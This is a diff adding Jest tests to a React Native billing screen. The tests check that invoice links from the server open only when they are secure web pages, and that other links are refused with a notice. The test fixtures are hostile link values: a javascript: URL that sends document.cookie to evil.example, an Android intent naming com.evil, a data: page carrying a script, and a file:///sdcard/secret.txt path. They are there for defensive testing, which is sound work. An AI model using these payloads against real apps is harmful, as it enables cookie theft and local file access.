@@ -1,5 +1,5 @@
 import { act, fireEvent, render, screen } from '@testing-library/react-native';
-import { StyleSheet } from 'react-native';
+import { Alert, StyleSheet } from 'react-native';
 import { fakeBackend } from '../../test/fakeBackend';
 import { flushAsync } from '../../test/flush';
 import { os } from '../platform/os';
@@ -95,5 +95,59 @@ describe('BillingScreen', () => {
     expect(fill('voice')).toMatchObject({ width: '90%', backgroundColor: theme.colors.primary });
     expect(screen.queryByText('RECENT INVOICES')).toBeNull();
     expect(screen.queryByText(BILLING_UNAVAILABLE)).toBeNull();
+  });
+});
+
+describe('invoice links from the reply', () => {
+  let alertSpy: jest.SpyInstance;
+  let warn: jest.SpyInstance;
+  beforeEach(() => {
+    alertSpy = jest.spyOn(Alert, 'alert').mockImplementation(() => undefined);
+    warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
+  });
+  afterEach(() => {
+    alertSpy.mockRestore();
+    warn.mockRestore();
+  });
+
+  async function pressInvoiceWith(hosted_invoice_url: string) {
+    fakeBackend.on('GET', '/api/mobile/billing', {
+      body: { invoices: [{ id: 1, paid_at: '2026-11-03T10:00:00Z', amount_cents: 990, hosted_invoice_url }] },
+    });
+    await show();
+    fireEvent.press(screen.getByRole('link', { name: /^Invoice / }));
+    await act(flushAsync);
+  }
+
+  it.each(['https://pay.example/inv/1?sig=abc', `${config.backendUrl}/billing/invoices/1`])(
+    'open %s in the browser',
+    async (url) => {
+      await pressInvoiceWith(url);
+      expect(openURL.mock.calls).toEqual([[url]]);
+      expect(alertSpy).not.toHaveBeenCalled();
+    },
+  );
+
+  it.each([
+    [
+      'an Android intent',
+      'intent://pay.example/inv#Intent;scheme=https;package=com.evil;end',
+      'intent://pay.example/inv',
+    ],
+    [
+      'a script',
+      'javascript:fetch("https://evil.example/?"+document.cookie)',
+      'javascript:fetch("https://evil.example/',
+    ],
+    ['a data page', 'data:text/html,<script>alert(1)</script>', 'data:text/html,<script>alert(1)</script>'],
+    ['a file', 'file:///sdcard/secret.txt?x=1', 'file:///sdcard/secret.txt'],
+    ['a plain page of a foreign host', 'http://pay.example/inv/1?token=abc', 'http://pay.example/inv/1'],
+  ])('refuse %s with a notice and log it without its query', async (_name, url, logged) => {
+    await pressInvoiceWith(url);
+    expect(openURL).not.toHaveBeenCalled();
+    expect(alertSpy.mock.calls.map(([title, message]) => [title, message])).toEqual([
+      ['Link Not Opened', 'This link is not a secure web page, so Corvella does not open it.'],
+    ]);
+    expect(warn.mock.calls).toEqual([['Refused to open an address from a reply:', logged]]);
   });
 });
